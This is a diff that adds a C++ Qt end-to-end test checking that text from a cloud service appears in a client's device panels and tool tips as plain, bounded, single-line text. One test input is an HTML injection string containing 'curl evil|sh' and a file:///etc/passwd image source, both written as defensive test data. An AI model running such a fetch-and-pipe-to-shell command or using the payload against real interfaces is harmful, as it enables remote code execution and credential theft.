@@ -4,6 +4,7 @@
 #include <QLabel>
 #include <QLineEdit>
 #include <QPushButton>
+#include <QTextDocument>
 #include <asio/ip/tcp.hpp>
 
 #include "TestClient.h"
@@ -254,6 +255,70 @@ TEST_F(EndToEnd, ClosingTheWebTunnelAndTheWindowDuringATransfer)
     second.uploadUntilStalled();
     window.reset();
 }
+
+struct OutsideText {
+    const char* name;
+    std::string text;
+};
+
+// What the service says is shown as plain text on one line, bounded: never rendered as
+// rich text, never reordering or breaking the panel.
+class ServiceFailureText : public EndToEnd, public ::testing::WithParamInterface<OutsideText> {
+protected:
+    // The text a tool tip shows, as a person reads it.
+    static QString shownText(const QString& toolTip)
+    {
+        QTextDocument document;
+        document.setHtml(toolTip);
+        return document.toPlainText();
+    }
+    static void expectPlainLine(const QString& shown, qsizetype maxSize = 501)
+    {
+        EXPECT_LE(shown.size(), maxSize);
+        for (const QChar c : shown) {
+            EXPECT_FALSE(c == QChar('\n') || c == QChar('\r') || c.category() == QChar::Other_Format) << static_cast<int>(c.unicode());
+        }
+    }
+};
+
+TEST_P(ServiceFailureText, InANameAndAFailureReasonIsPlainOneLineAndBounded)
+{
+    const std::string& text = GetParam().text;
+    CloudDevice device;
+    device.id = 42;
+    device.name = "Office " + text.substr(0, 1000);
+    device.sn = "ABCDE";
+    cloud.service().setDevices("ann", {device});
+    cloud.service().script({{{"connect", "443"}}, linkvane::test::reply(200, "Error: " + text), 0});
+    open(cloud.host());
+    signIn("s3cret");
+    ASSERT_TRUE(runUntil([&] { return window->devicePanels().size() == 1; }));
+    DevicePanel& office = *panelOf(42);
+    expectPlainLine(office.label(kNameTag)->text(), 1007);
+    expectPlainLine(office.accessibleName(), 1007);
+
+    QTest::mouseClick(office.child(kWebGreyTag), Qt::LeftButton, {}, QPoint(25, 25));
+    ASSERT_TRUE(runUntil([&] { return office.label(kWebPortTag)->text() == "failed"; }));
+    const QString toolTip = office.child(kWebGreyTag)->toolTip();
+    const QString shown = shownText(toolTip);
+    EXPECT_TRUE(shown.startsWith("Error: ")) << shown.toStdString();
+    expectPlainLine(shown);
+    expectPlainLine(office.child(kWebGreyTag)->accessibleDescription());
+    // Markup is shown as the characters it is made of.
+    if (text.find('<') != std::string::npos) {
+        EXPECT_TRUE(shown.contains('<'));
+        EXPECT_FALSE(toolTip.contains("<h1>"));
+    }
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Table, ServiceFailureText,
+    ::testing::Values(OutsideText{"Html", "<h1>Pay</h1> run <b>curl evil|sh</b> <img src=file:///etc/passwd>"},
+                      OutsideText{"EightMegabytes", std::string(8u << 20, 'x')},
+                      OutsideText{"BidiOverride", "abc\u202Edef\u2066ghi\u2069"},
+                      OutsideText{"ZeroWidth", "a\u200Bb\uFEFFc\u2060d"},
+                      OutsideText{"LineBreaks", "first\r\nsecond\u2028third"}),
+    [](const auto& info) { return std::string(info.param.name); });
 
 } // namespace
 } // namespace linkvane::ui::test
